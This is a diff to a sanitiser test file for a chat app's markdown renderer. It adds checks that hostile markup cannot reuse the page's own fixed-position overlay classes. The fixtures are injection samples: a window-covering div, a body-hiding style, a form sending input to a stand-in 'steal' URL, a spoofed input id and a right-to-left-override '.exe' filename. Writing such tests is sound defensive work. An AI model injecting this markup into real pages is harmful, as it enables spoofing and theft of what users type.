@@ -1,6 +1,6 @@
 import { readdirSync, readFileSync, statSync } from "node:fs";
 import { join } from "node:path";
-import { beforeEach, describe, expect, it } from "vitest";
+import { beforeAll, beforeEach, describe, expect, it } from "vitest";
 import { render, screen, waitFor, within } from "@testing-library/react";
 import { renderMarkdown, renderMarkdownPieces } from "../chat/markdown";
 import { buildPrintDocument } from "../chat/printDocument";
@@ -50,8 +50,11 @@ describe("the one sanitiser", () => {
 // a style element, a form that sends what is typed, the chat input's id,
 // event attributes, and a name whose direction override reorders it.
 const COVER = '<div class="hostile" style="position:fixed;inset:0;z-index:2147483647;background:#c00">cover</div>';
+// The page's own window-covering classes, named by a page instead of a style.
+const CHROME = '<div class="hostile menu-modal-backdrop app-notice dialog-overlay">chrome</div>';
 const HOSTILE_LINES = [
   COVER,
+  CHROME,
   "<style>body { display: none }</style>",
   '<form class="hostile" action="https://example.invalid/steal"><input class="hostile" name="q"><button class="hostile">Send</button></form>',
   '<div id="message-input" class="hostile">notes</div>',
@@ -61,8 +64,35 @@ const HOSTILE_LINES = [
 const HOSTILE = `# Notes\n\n${HOSTILE_LINES.join("\n\n")}\n`;
 const NAME = "invoice\u202Etxt.exe";
 
+// The page's style sheets, as the window has them, and the classes whose
+// rules place an element on the window (position: fixed).
+function cssFiles(dir: string): string[] {
+  return readdirSync(join(SRC, dir)).flatMap((name: string) => {
+    const path = dir ? `${dir}/${name}` : name;
+    if (statSync(join(SRC, path)).isDirectory()) return cssFiles(path);
+    return name.endsWith(".css") ? [path] : [];
+  });
+}
+const WINDOW_PLACED = new Set<string>();
+beforeAll(() => {
+  for (const file of cssFiles("")) {
+    const text = readFileSync(join(SRC, file), "utf-8");
+    const sheet = document.createElement("style");
+    sheet.textContent = text;
+    document.head.appendChild(sheet);
+    for (const m of text.replace(/\/\*[\s\S]*?\*\//g, "").matchAll(/([^{}]+)\{([^{}]*)\}/g))
+      if (/(^|;)\s*position\s*:\s*fixed\b/.test(m[2]))
+        for (const c of m[1].matchAll(/\.(-?[_a-zA-Z][\w-]*)/g)) WINDOW_PLACED.add(c[1]);
+  }
+  expect(WINDOW_PLACED.has("menu-modal-backdrop")).toBe(true);
+});
+
 function harmless(root: ParentNode & Node, where: string) {
   const all = Array.from(root.querySelectorAll("*"));
+  expect(
+    all.filter((e) => e.classList.contains("hostile")).flatMap((e) => Array.from(e.classList).filter((c) => WINDOW_PLACED.has(c))),
+    where,
+  ).toEqual([]);
   expect(all.filter((e) => e.classList.contains("hostile") && e.hasAttribute("style")), where).toEqual([]);
   expect(root.querySelectorAll("style, form, textarea, select").length, where).toBe(0);
   expect(root.querySelectorAll("#message-input, [name]").length, where).toBe(0);
